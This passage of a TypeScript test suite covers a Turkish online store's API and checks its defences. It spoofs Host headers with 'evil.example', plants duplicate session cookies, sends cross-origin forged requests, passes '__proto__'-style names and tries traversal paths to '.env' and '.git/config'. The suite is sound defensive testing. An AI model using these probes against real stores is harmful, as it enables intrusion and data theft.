    const twoMinutesAgo = new Date(Date.now() - 120_000).toISOString();
    db().run('UPDATE sessions SET seen = ? WHERE id = ?', twoMinutesAgo, customer.session);
    await store.call('appGetCartDetails', {}, customer);
    // ISO times of one format sort as text in order of time, so a plain comparison shows that the
    // value moved forward. It is read right after the answer, so the write must be done by then.
    expect(seen() > twoMinutesAgo).toBe(true);
  });

  test('a password change ends the customer’s other sessions', async () => {
    await start();
    // Two sign-ins of the same customer give two sessions side by side; the password is then
    // changed from the second.
    const phone = await store.signIn();
    const laptop = await store.signIn();
    const change = await store.call('appUpdateProfile', {
      personal_info: JSON.stringify({ password: DEMO_PASSWORD, first_name: 'Demo', last_name: 'Müşteri', new_password: 'yeni-sifre-9', cnfrm_password: 'yeni-sifre-9' }),
    }, laptop);
    expect(change.json.status).toBe('success');
    expect((await store.call('appGetOrders', { page: '1' }, phone)).json.status).toBe('error');
    // The session that made the change stays signed in; only the others end.
    expect((await store.call('appGetOrders', { page: '1' }, laptop)).json.status).toBe('success');
    expect((await store.call('appLogin', { email: DEMO_EMAIL, password: 'yeni-sifre-9' })).json.status).toBe('success');
  });
});

test('the welcome voucher serves one order per customer, guest checkouts with the same e-mail included', async () => {
  await start();
  const dear = product(25000);
  const apply = (s: Shopper) => store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'HOSGELDIN10' }, s);
  const customer = await store.add(await signUp('hosgeldin@example.com'), dear, 1);
  await addAddress(customer);
  expect((await apply(customer)).json.status).toBe('success');
  expect((await order(customer)).status).toBe('success');
  // The bag is filled again, so the refusal that follows is about the earlier use and not about an
  // empty bag. The message is checked for the same reason.
  await store.add(customer, dear, 1);
  expect((await apply(customer)).json).toMatchObject({ status: 'error', message: expect.stringContaining('bir kez') });

  const visitor = await store.add(nobody, dear, 1);
  // The guest has a new session and no sign-in; the e-mail is all that links this checkout to the
  // earlier order, so the use must be found through it.
  const guest = await store.call('appGuestRegistration', { email: 'hosgeldin@example.com' }, { ...visitor, email: 'hosgeldin@example.com' });
  expect((await apply({ session: String(guest.json.session_data), email: 'hosgeldin@example.com' })).json.status).toBe('error');
});

test('reviews need a signed-in customer, once per product and per seller', async () => {
  await start();
  const productReview = { customer_name: 'Sahte Ad', content: 'Harika bir ürün, herkese öneririm.', rating: '5', product_id: '1' };
  const sellerReview = { name: 'Sahte Ad', text: 'Harika bir satıcı, herkese öneririm.', rating: '5', seller_id: '1' };
  // Adds up both review tables, so a single number shows whether any review was stored.
  const count = () => Number(db().get('SELECT (SELECT COUNT(*) FROM reviews) + (SELECT COUNT(*) FROM seller_reviews) AS n')?.n);
  const before = count();
  const visitor = await store.add(nobody, product(), 1);
  const guest = await store.call('appGuestRegistration', { email: 'misafir@example.com' }, { ...visitor, email: 'misafir@example.com' });
  // A guest has a session and an e-mail but is not signed in, so having a session must not be
  // enough to write a review.
  for (const as of [nobody, { session: String(guest.json.session_data), email: 'misafir@example.com' }]) {
    expect((await store.call('appSaveProductReview', productReview, as)).json.status).toBe('error');
    expect((await store.call('appSaveSellerReview', sellerReview, as)).json.status).toBe('error');
  }
  expect(count()).toBe(before);
  const customer = await store.signIn();
  expect((await store.call('appSaveProductReview', productReview, customer)).json.status).toBe('success');
  expect((await store.call('appSaveSellerReview', sellerReview, customer)).json.status).toBe('success');
  expect((await store.call('appSaveProductReview', productReview, customer)).json).toMatchObject({ status: 'error', message: expect.stringContaining('daha önce') });
  expect((await store.call('appSaveSellerReview', sellerReview, customer)).json).toMatchObject({ status: 'error', message: expect.stringContaining('daha önce') });
  // The two first reviews are stored and the two repeats are not: the count grows by 2, not 4.
  expect(count()).toBe(before + 2);
});

describe('requests', () => {
  test('links come from the store’s address, not the Host header', async () => {
    await start();
    const url = `${store.base}index.php?route=webservices/api&method=appGetConfig`;
    // The request reaches the server as usual but names another host in its header; links built
    // from that header would lead there.
    const config = await store.raw(url, 'timestamp=', { host: 'evil.example', 'content-type': 'application/x-www-form-urlencoded' });
    const links = ((config.json.home_response as Json).cms_links as { link: string }[]).map((l) => l.link);
    expect(links.length).toBeGreaterThan(0);
    for (const link of links) expect(link.startsWith(store.base)).toBe(true);
    // The first server must be stopped here, because the next line replaces the only reference to
    // it.
    await store.stop();
    store = await new StoreHarness().start(DEMO_PASSWORD, { baseUrl: 'https://magaza.example/' });
    // Requests still go to the local address; the configured one is used for writing links and is
    // not contacted.
    const configured = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetConfig`, 'timestamp=', { 'content-type': 'application/x-www-form-urlencoded' });
    expect(String((configured.json.home_response as Json).title_bar_logo_url)).toMatch(/^https:\/\/magaza\.example\/image\//);
  });

  test.each([
    ['a cookie header above the store’s limit', 10_000],
    ['headers above even the server’s own limit', 70_000],
  ])('%s gets a JSON refusal', async (_about, size) => {
    await start();
    const a = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetCartDetails`, 'iso_code=tr-tr', {
      cookie: `OCSESSID=${'a'.repeat(size)}`, 'content-type': 'application/x-www-form-urlencoded',
    });
    expect(a.contentType).toBe('application/json; charset=utf-8');
    expect(a.json).toMatchObject({ status: 'error', message: 'İstek başlıkları çok büyük.' });
    // Within the store's limit the answer is the operation's own record.
    if (size < 64 * 1024) expect(a.json).toHaveProperty('products', []);
  });

  test.each([
    ['/index.php', 'index.php?route=product/product&product_id=30', 'success'],
    ['the web app’s address', '?route=product/product&product_id=30', 'success'],
    ['a category at /', '?route=product/category&path=1_2', 'success'],
    ['another path', 'product/30?route=product/product&product_id=30', 'error'],
  ])('a shared link at %s', async (_about, rest, status) => {
    await start();
    const a = await store.call('appHandleDeepLink', { full_url_of_page: `${store.base}${rest}` });
    expect(a.json.status).toBe(status);
    // The same path and query on another host must fail, even for the three that succeed above, so
    // the host is checked and not just the query.
    const foreign = await store.call('appHandleDeepLink', { full_url_of_page: `https://elsewhere.example/${rest}` });
    expect(foreign.json.status).toBe('error');
  });

  test('product and category pages offer to open them in the app', async () => {
    await start();
    const productPage = await store.raw(`${store.base}index.php?route=product/product&product_id=30`, '', {}, 'GET');
    expect(productPage.text).toContain(`href="${store.base}?route=product/product&amp;product_id=30"`);
    const categoryPage = await store.raw(`${store.base}index.php?route=product/category&path=1_2`, '', {}, 'GET');
    // A category path lists the levels from the top down, and the link for the app keeps only the
    // last one: 1_2 becomes 2.
    expect(categoryPage.text).toContain(`href="${store.base}?route=product/category&amp;path=2"`);
  });
});

// From outside again: a GET, a planted cookie, a bag link, limits that another site uses up, lookups, limits named, object members, dot-files.

describe('a GET changes no state', () => {
  test('an <img> in store HTML that points at the payment page changes no checkout address and makes no payment token', async () => {
    await start();
    const customer = await store.add(await store.signIn(), product(), 1);
    const own = await addAddress(customer);
    const other = await addAddress(customer, { address_1: 'Başka Sok. 2' });
    await store.call('appCheckout', { id_billing_address: own, id_shipping_address: own, shipping_method: 'standard' }, customer);
    const choices = () => db().get("SELECT shipping_address_id, billing_address_id FROM checkout_choices WHERE owner LIKE 'c:%'");
    const before = choices();
    expect(before).toEqual({ shipping_address_id: Number(own), billing_address_id: Number(own) });
    // What the browser sends for the picture: a same-origin GET with the shopper's cookies.
    const cookie = `OCSESSID=${customer.session}; PHPSESSID=${customer.session}; default=${customer.session}`;
    const image = await store.raw(
      `${store.base}index.php?route=webservices/api&method=appGetPaymentMethods&id_shipping_address=${other}&id_billing_address=${other}`,
      '', { cookie, origin: new URL(store.base).origin, 'sec-fetch-site': 'same-origin', 'sec-fetch-dest': 'image' }, 'GET',
    );
    expect([image.status, image.headers.allow]).toEqual([405, 'POST']);
    expect(image.text).not.toContain('name="token"');
    expect(choices()).toEqual(before);
    expect(db().get('SELECT COUNT(*) AS n FROM payment_tokens')?.n).toBe(0);
    // The app's own first request, a POST, still opens the page.
    const page = await store.raw(
      `${store.base}index.php?route=webservices/api&method=appGetPaymentMethods&id_shipping_address=${own}&id_billing_address=${own}`,
      new URLSearchParams({ session_data: customer.session, OCSESSID: customer.session, email: DEMO_EMAIL, id_shipping_address: own }).toString(),
      { 'content-type': 'application/x-www-form-urlencoded' },
    );
    expect(page.text).toMatch(/name="token" value="[a-z0-9]+"/);
  });

  test('every web-service operation answers a GET with a refusal and changes nothing; the pages opened by GET stay', async () => {
    await start();
    const customer = await store.add(await store.signIn(), product(), 1);
    const cookie = `OCSESSID=${customer.session}`;
    const tables = ['sessions', 'cart_items', 'addresses', 'checkout_choices', 'orders', 'wishlist', 'reviews', 'device_logins', 'push_tokens', 'payment_tokens', 'spin_turns'];
    const snapshot = () => tables.map((t) => [t, db().get(`SELECT COUNT(*) AS n FROM ${t}`)?.n]);
    const before = snapshot();
    for (const operation of Object.keys(ANSWER_SHAPES)) {
      const query = new URLSearchParams({ route: 'webservices/api', method: operation, session_data: customer.session, email: DEMO_EMAIL, product_id: '30', id_shipping_address: '1' });
      const a = await store.raw(`${store.base}index.php?${query}`, '', { cookie, 'sec-fetch-site': 'same-origin' }, 'GET');
      expect([operation, a.json.status, a.json.message]).toEqual([operation, 'error', 'Geçersiz istek.']);
    }
    expect(snapshot()).toEqual(before);
    // The wheel's page is a GET (its turn is a POST of its own script).
    const wheel = await store.raw(`${store.base}index.php?route=webservices/api&method=appSpinWin&version=1.8`, '', { cookie }, 'GET');
    expect([wheel.status, wheel.text.includes('id="wheel"')]).toEqual([200, true]);
  });
});

describe('a planted session cookie', () => {
  const spin = (cookie: string) =>
    store.raw(`${store.base}index.php?route=webservices/spin`, 'iso_code=tr-tr', { 'content-type': 'application/x-www-form-urlencoded', cookie, 'sec-fetch-site': 'same-origin' });

  test('a request whose session cookies carry two values has no cookie session: the wheel’s turn and prize never reach the planted bag', async () => {
    await start();
    const attacker = await store.add(nobody, product(), 1);
    const visitor = await store.add(nobody, product(), 1);
    const S = attacker.session;
    const V = visitor.session;
    // The browser sends the cookie of the longer path (/index.php, planted by another port of the host) first.
    const planted = [
      `OCSESSID=${S}; OCSESSID=${V}; PHPSESSID=${V}; default=${V}`,
      `OCSESSID=${S}; PHPSESSID=${S}; default=${S}; OCSESSID=${V}; PHPSESSID=${V}; default=${V}`,
      `PHPSESSID=${S}; OCSESSID=${V}`,
      `default=${S}; default=${V}`,
      `OCSESSID=${S}; OCSESSID=`,
    ];
    for (const cookie of planted) {
      const turn = (await spin(cookie)).json;
      // Spun, if at all, for a new bag of its own, reported to the page.
      if (Number(turn.segment) >= 0) expect([cookie, turn.session_data]).toEqual([cookie, expect.not.stringMatching(new RegExp(`^(${S}|${V})$`))]);
      // Nor does an operation take either session from such cookies.
      const bag = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetCartDetails`, 'iso_code=tr-tr', {
        'content-type': 'application/x-www-form-urlencoded', cookie,
      });
      expect([cookie, bag.json.cart_id, (bag.json.cart as Json).total_cart_items]).toEqual([cookie, '', 0]);
    }
    expect(db().get('SELECT COUNT(*) AS n FROM spin_turns WHERE owner IN (?, ?)', `s:${S}`, `s:${V}`)?.n).toBe(0);
    expect(db().get('SELECT COUNT(*) AS n FROM vouchers WHERE owner IN (?, ?)', `s:${S}`, `s:${V}`)?.n).toBe(0);
    // One value under every name is the shopper's session, as before.
    const own = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetCartDetails`, 'iso_code=tr-tr', {
      'content-type': 'application/x-www-form-urlencoded', cookie: `OCSESSID=${V}; PHPSESSID=${V}; default=${V}`,
    });
    expect((own.json.cart as Json).total_cart_items).toBe(1);
  });
});

describe('a bag link names a bag, not a session', () => {
  /** An anonymous bag worth a wheel prize, the prize applied to it. */
  async function sharerWithPrize(): Promise<{ sharer: Shopper; cartId: string; dear: string }> {
    const dear = product(40000);
    const sharer = await store.add(nobody, dear, 1);
    db().run("INSERT INTO vouchers VALUES ('CARKPAYLAS', 'Çark', 'Wheel', NULL, 5000, 30000, '2099-01-01', 1, ?, 10000, 0)", `s:${sharer.session}`);
    const applied = await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKPAYLAS' }, sharer);
    expect(applied.json.status).toBe('success');
    const cartId = String(applied.json.cart_id);
    return { sharer, cartId, dear };
  }

  const sharersBagIsWhole = async (sharer: Shopper) => {
    const bag = (await store.call('appGetCartDetails', {}, sharer)).json;
    expect([(bag.cart as Json).total_cart_items, (bag.vouchers as Json[]).map((v) => v.id)]).toEqual([1, ['CARKPAYLAS']]);
    expect(db().get("SELECT owner FROM vouchers WHERE code = 'CARKPAYLAS'")?.owner).toBe(`s:${sharer.session}`);
  };

  test('the id in the bag answer, the bag page and its app link is no session: holding it gives neither the prize nor the bag', async () => {
    await start();
    const { sharer, cartId, dear } = await sharerWithPrize();
    expect(cartId).toMatch(/^[a-f0-9]{32}$/);
    expect(cartId).not.toBe(sharer.session);
    const page = await store.raw(`${store.base}index.php?route=checkout/cart&cart_id=${cartId}`, '', {}, 'GET');
    expect(page.text).toContain(`href="${store.base}?route=checkout/cart&amp;cart_id=${cartId}"`);
    expect(page.text).not.toContain(sharer.session);
    // The holder uses the id as a session: to apply the sharer's prize, to read the bag, to sign in with it.
    const holder: Shopper = { session: cartId, email: '' };
    const cookie = `OCSESSID=${cartId}`;
    expect((await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKPAYLAS' }, holder)).json.status).toBe('error');
    const read = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetCartDetails`, 'iso_code=tr-tr', { cookie, 'content-type': 'application/x-www-form-urlencoded' });
    expect((read.json.cart as Json).total_cart_items).toBe(0);
    const signedIn = await store.signIn(holder);
    const account = (await store.call('appGetCartDetails', {}, signedIn)).json;
    expect((account.products as Json[]).map((p) => p.product_id)).not.toContain(dear);
    expect(account.vouchers).toEqual([]);
    await sharersBagIsWhole(sharer);
    // And the sharer's session id is no bag link.
    expect((await store.call('appHandleDeepLink', { full_url_of_page: `${store.base}index.php?route=checkout/cart&cart_id=${sharer.session}` })).json.status).toBe('error');
    expect((await store.raw(`${store.base}index.php?route=checkout/cart&cart_id=${sharer.session}`, '', {}, 'GET')).text).not.toContain('1 ×');
  });

  test('resolving the link, or the push message of the bag, gives a copy of its lines in a session of its own and nothing else', async () => {
    await start();
    const { sharer, cartId, dear } = await sharerWithPrize();
    // The app registers its push token under "cart_id": its session (at sign-in) or the bag answer's id (on the bag page).
    for (const [token, id] of [['token-session', sharer.session], ['token-bag', cartId]]) {
      const registered = await store.call('appFCMregister', { cart_id: id, mobile_platform: 'android', fcm_id: token }, sharer);
      expect([token, registered.json.status]).toEqual([token, 'success']);
      expect(db().get('SELECT session_id FROM push_tokens WHERE token = ?', token)?.session_id).toBe(sharer.session);
    }
    const stranger = await store.add(nobody, product(), 1);
    const strangerBag = String((await store.call('appGetCartDetails', {}, stranger)).json.cart_id);
    expect((await store.call('appFCMregister', { cart_id: strangerBag, mobile_platform: 'android', fcm_id: 'token-x' }, sharer)).json.status).toBe('error');

    const link = (await store.call('appHandleDeepLink', { full_url_of_page: `${store.base}?route=checkout/cart&cart_id=${cartId}` })).json;
    expect(link).toMatchObject({ status: 'success', click_target: 'cart' });
    const push = cartLoadedMessage(db(), 'token-bag');
    expect(push).toMatchObject({ push_type: 'cart_loaded', title: 'Sepetiniz sizi bekliyor' });
    for (const copy of [String(link.target_id), String(push?.cart_id)]) {
      expect([sharer.session, cartId]).not.toContain(copy);
      const holder: Shopper = { session: copy, email: '' };
      const bag = (await store.call('appGetCartDetails', {}, holder)).json;
      expect([(bag.products as Json[]).map((p) => [p.product_id, p.quantity]), bag.vouchers]).toEqual([[[dear, '1']], []]);
      expect((await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKPAYLAS' }, holder)).json.status).toBe('error');
      // Signing in with the copy takes the copy along, and nothing of the sharer's.
      const customer = await store.signIn(holder);
      expect(((await store.call('appGetCartDetails', {}, customer)).json.vouchers as Json[])).toEqual([]);
    }
    await sharersBagIsWhole(sharer);
    // A customer's bag is not shared, by link or push.
    const customer = await store.add(await store.signIn(), product(), 1);
    const customerBag = String((await store.call('appGetCartDetails', {}, customer)).json.cart_id);
    expect((await store.call('appHandleDeepLink', { full_url_of_page: `${store.base}index.php?route=checkout/cart&cart_id=${customerBag}` })).json.status).toBe('error');
    await store.call('appFCMregister', { cart_id: customer.session, mobile_platform: 'ios', fcm_id: 'token-customer' }, customer);
    expect(cartLoadedMessage(db(), 'token-customer')).toBeNull();
  });
});

describe('limits that another site could use up', () => {
  const senders: Record<string, string>[] = [
    { origin: 'https://evil.example', 'sec-fetch-site': 'cross-site' },
    { origin: 'http://127.0.0.1:1', 'sec-fetch-site': 'same-site' },
    { origin: 'http://127.0.0.1:1' },
    { origin: 'null', 'sec-fetch-site': 'cross-site' },
    { 'sec-fetch-site': 'cross-site' },
  ];
  const form = (operation: string, fields: Record<string, string>, headers: Record<string, string>) =>
    store.raw(`${store.base}index.php?route=webservices/api&method=${operation}&iso_code=tr-tr`, new URLSearchParams({ iso_code: 'tr-tr', ...fields }).toString(), {
      'content-type': 'application/x-www-form-urlencoded', ...headers,
    });

  test('cookie-less turns of the wheel from another origin are refused before they count, and the visitor’s own first turn stays', async () => {
    await start();
    for (const headers of senders) {
      for (let i = 0; i < SPIN_TURNS_PER_ADDRESS; i++) {
        const turn = await store.raw(`${store.base}index.php?route=webservices/spin`, 'iso_code=tr-tr', { 'content-type': 'application/x-www-form-urlencoded', ...headers });
        expect([headers, turn.json]).toEqual([headers, expect.objectContaining({ segment: -1, session_data: '', message: expect.stringContaining('başka bir siteden') })]);
      }
    }
    expect(db().get('SELECT COUNT(*) AS n FROM spin_clients')?.n).toBe(0);
    expect(db().get('SELECT COUNT(*) AS n FROM sessions')?.n).toBe(0);
    const own = await store.raw(`${store.base}index.php?route=webservices/spin`, 'iso_code=tr-tr', {
      'content-type': 'application/x-www-form-urlencoded', origin: new URL(store.base).origin, 'sec-fetch-site': 'same-origin',
    });
    expect(Number(own.json.segment)).toBeGreaterThanOrEqual(0);
  });

  test('failed sign-ins, password checks and account lookups from another origin are refused before they count', async () => {
    await start({ throttle: { perEmail: 2, perAddress: 4, firstWaitMs: 60_000 } });
    const customer = await store.signIn();
    for (const headers of senders) {
      const login = await form('appLogin', { email: DEMO_EMAIL, password: 'wrong-one', session_data: '' }, headers);
      expect([headers, login.json.message]).toEqual([headers, 'Bu istek başka bir siteden geldiği için yapılmadı.']);
      const lookup = await form('appValidateSignUpFormDetails', { email: `yok@example.com`, firstname: 'A', lastname: 'B', password: 'abcdef' }, headers);
      expect([headers, lookup.json.message]).toEqual([headers, 'Bu istek başka bir siteden geldiği için yapılmadı.']);
      // The session in the form, the current password wrong.
      const profile = await form('appUpdateProfile', {
        session_data: customer.session, email: DEMO_EMAIL,
        personal_info: JSON.stringify({ password: 'wrong-one', first_name: 'Demo', last_name: 'Müşteri', new_password: '', cnfrm_password: '' }),
      }, headers);
      expect([headers, profile.json.message]).toEqual([headers, 'Bu istek başka bir siteden geldiği için yapılmadı.']);
    }
    // Nothing was counted: the visitor signs in, and looks up, at once.
    expect((await store.call('appLogin', { email: DEMO_EMAIL, password: DEMO_PASSWORD })).json.status).toBe('success');
    expect((await store.call('appValidateSignUpFormDetails', { email: 'yok@example.com', firstname: 'A', lastname: 'B', password: 'abcdef' })).json.status).toBe('success');
    // The store's own origin is no other origin.
    const own = await form('appLogin', { email: DEMO_EMAIL, password: DEMO_PASSWORD, session_data: '' }, { origin: new URL(store.base).origin, 'sec-fetch-site': 'same-origin' });
    expect(own.json.status).toBe('success');
  });
});

test('account lookups of the sign-up form are bounded per client address, in their usual words, apart from sign-in', async () => {
  await start({ throttle: { perAddress: 10, firstWaitMs: 60_000 } });
  const probe = (email: string) => store.call('appValidateSignUpFormDetails', { email, firstname: 'A', lastname: 'B', password: 'abcdef' });
  const probes = await Promise.all(Array.from({ length: 200 }, (_, i) => probe(i % 2 === 0 ? DEMO_EMAIL : `aday${i}@example.com`)));
  const answered = probes.filter((a) => !String(a.json.message).includes('çok fazla hesap sorgusu'));
  expect(answered).toHaveLength(10);
  for (const a of answered) expect(['Bu e-posta adresiyle kayıtlı bir hesap zaten var.', 'Bilgileriniz uygun.']).toContain(a.json.message);
  for (const a of probes.filter((x) => !answered.includes(x))) {
    expect(a.json).toMatchObject({ status: 'error', message: expect.stringMatching(/^Bu bağlantıdan çok fazla hesap sorgusu yapıldı\. \d+ saniye sonra yeniden deneyin\.$/) });
  }
  // The English refusal names the same limit.
  const en = await store.call('appValidateSignUpFormDetails', { email: 'x@example.com', firstname: 'A', lastname: 'B', password: 'abcdef' }, { session: '', email: '', iso: 'en-gb' });
  expect(en.json.message).toMatch(/^Too many account checks from this connection\. Try again in \d+ seconds\.$/);
  // Sign-in keeps its own allowance.
  expect((await store.call('appLogin', { email: DEMO_EMAIL, password: DEMO_PASSWORD })).json.status).toBe('success');
});

test('a refusal names the limit that was broken, in both languages', async () => {
  await start();
  const customer = await store.signIn();
  const long = 'x'.repeat(100_000);
  const review = (fields: Record<string, string>, iso: string) =>
    store.call('appSaveProductReview', { customer_name: 'Deniz', content: 'Gayet güzel bir ürün.', rating: '4', product_id: '1', ...fields }, { ...customer, iso });
  const sellerReview = (fields: Record<string, string>, iso: string) =>
    store.call('appSaveSellerReview', { name: 'Deniz', text: 'Gayet iyi bir satıcı.', rating: '4', seller_id: '1', ...fields }, { ...customer, iso });
  const cases: [string, (iso: string) => Promise<{ json: Json }>, string, string][] = [
    ['a long sign-up password', (iso) => store.call('appRegisterUser', { signup: signup('uzun@example.com', long), session_data: '' }, { session: '', email: '', iso }),
      'Şifre en fazla 64 karakter olabilir.', 'The password may be at most 64 characters long.'],
    ['a long password in the sign-up form', (iso) => store.call('appValidateSignUpFormDetails', { email: 'uzun@example.com', firstname: 'A', lastname: 'B', password: long }, { session: '', email: '', iso }),
      'Şifre en fazla 64 karakter olabilir.', 'The password may be at most 64 characters long.'],
    ['a long new password', (iso) => store.call('appUpdateProfile', {
      personal_info: JSON.stringify({ password: DEMO_PASSWORD, first_name: 'Demo', last_name: 'Müşteri', new_password: long, cnfrm_password: long }),
    }, { ...customer, iso }), 'Şifre en fazla 64 karakter olabilir.', 'The password may be at most 64 characters long.'],
    ['a short password', (iso) => store.call('appValidateSignUpFormDetails', { email: 'kisa@example.com', firstname: 'A', lastname: 'B', password: 'abc' }, { session: '', email: '', iso }),
      'Şifre en az 6 karakter olmalıdır.', 'The password must be at least 6 characters long.'],
    ['a long review', (iso) => review({ content: 'y'.repeat(2001) }, iso), 'Yorumunuz en fazla 2000 karakter olabilir.', 'Your review may be at most 2000 characters long.'],
    ['a long seller review', (iso) => sellerReview({ text: 'y'.repeat(2001) }, iso), 'Yorumunuz en fazla 2000 karakter olabilir.', 'Your review may be at most 2000 characters long.'],
    ['a short review', (iso) => review({ content: 'kısa' }, iso), 'Yorumunuz en az 10 karakter olmalıdır.', 'Your review must be at least 10 characters long.'],
    ['a long reviewer name', (iso) => review({ customer_name: 'D'.repeat(65) }, iso), 'Adınız en fazla 64 karakter olabilir.', 'Your name may be at most 64 characters long.'],
  ];
  for (const [about, call, tr, en] of cases) {
    expect([about, (await call('tr-tr')).json.message]).toEqual([about, tr]);
    expect([about, (await call('en-gb')).json.message]).toEqual([about, en]);
  }
  // At the limits, counted in characters (an emoji is one): taken.
  const emoji = '😀';
  expect((await store.call('appValidateSignUpFormDetails', { email: 'sinir@example.com', firstname: 'A', lastname: 'B', password: emoji.repeat(64) })).json.status).toBe('success');
  expect((await review({ content: `${emoji.repeat(1000)}${'y'.repeat(1000)}`, customer_name: emoji.repeat(64) }, 'tr-tr')).json.status).toBe('success');
});

test('a sort, picture folder, operation or cookie named like an object’s own members is refused plainly, as any unknown one', async () => {
  await start();
  const errors = jest.spyOn(console, 'error');
  try {
    for (const name of ['__proto__', 'constructor', 'toString', 'hasOwnProperty', 'valueOf']) {
      const listing = await store.call('appGetCategoryDetails', { category_id: '1', sort_by: name, page_number: '1', item_count: '5', filter: '' });
      expect([name, listing.json.message]).toEqual([name, '"sort_by" alanı geçersiz.']);
      const seller = await store.call('appGetSellerProducts', { seller_id: '1', sort_by: name, page_number: '1', item_count: '5' });
      expect([name, seller.json.message]).toEqual([name, '"sort_by" alanı geçersiz.']);
      const operation = await store.call(name, {});
      expect([name, operation.json.status, String(operation.json.message)]).toEqual([name, 'error', expect.stringContaining('Bilinmeyen işlem')]);
    }
    for (const folder of ['constructor', 'tostring', 'valueof']) {
      expect([folder, (await store.raw(`${store.base}image/${folder}/x.png`, '', {}, 'GET')).status]).toEqual([folder, 404]);
    }
    const visitor = await store.add(nobody, product(), 1);
    const cookies = await store.raw(`${store.base}index.php?route=webservices/api&method=appGetCartDetails`, 'iso_code=tr-tr', {
      'content-type': 'application/x-www-form-urlencoded', cookie: `__proto__=x; constructor=y; hasOwnProperty=z; OCSESSID=${visitor.session}`,
    });
    expect((cookies.json.cart as Json).total_cart_items).toBe(1);
    // A known sort still sorts.
    expect((await store.call('appGetCategoryDetails', { category_id: '1', sort_by: 'low', page_number: '1', item_count: '5', filter: '' })).json.status).toBe('success');
    expect(errors).not.toHaveBeenCalled();
  } finally {
    errors.mockRestore();
  }
});

test('the web app’s folder serves its own files only, never a name starting with "."', async () => {
  const dist = mkdtempSync(join(tmpdir(), 'dist-'));
  mkdirSync(join(dist, '_expo', '.cache'), { recursive: true });
  mkdirSync(join(dist, '.git'));
  writeFileSync(join(dist, 'index.html'), '<div id="root"></div>');
  writeFileSync(join(dist, '_expo', 'app.js'), 'console.log(1)');
  writeFileSync(join(dist, '.build-settings'), 'fakes=1 base=secret');
  writeFileSync(join(dist, '.env'), 'SECRET=1');
  writeFileSync(join(dist, '_expo', '.cache', 'note.js'), 'secret()');
  writeFileSync(join(dist, '.git', 'config'), '[secret]');
  store = await new StoreHarness().start(DEMO_PASSWORD, { distDir: dist });
  try {
    for (const path of ['.build-settings', '%2ebuild-settings', '.env', '_expo/.cache/note.js', '.git/config', '_expo/../.build-settings', '_expo/%2e%2e/.build-settings', '.git/', '_expo%2f.cache%2fnote.js']) {
      const a = await store.raw(`${store.base}${path}`, '', {}, 'GET');
      expect([path, a.status, /secret/i.test(a.text)]).toEqual([path, 404, false]);
    }
    expect((await store.raw(`${store.base}_expo/app.js`, '', {}, 'GET')).text).toBe('console.log(1)');
    expect((await store.raw(`${store.base}`, '', {}, 'GET')).text).toBe('<div id="root"></div>');
    expect((await store.raw(`${store.base}orders/12`, '', {}, 'GET')).text).toBe('<div id="root"></div>');
  } finally {
    rmSync(dist, { recursive: true, force: true });
  }
});
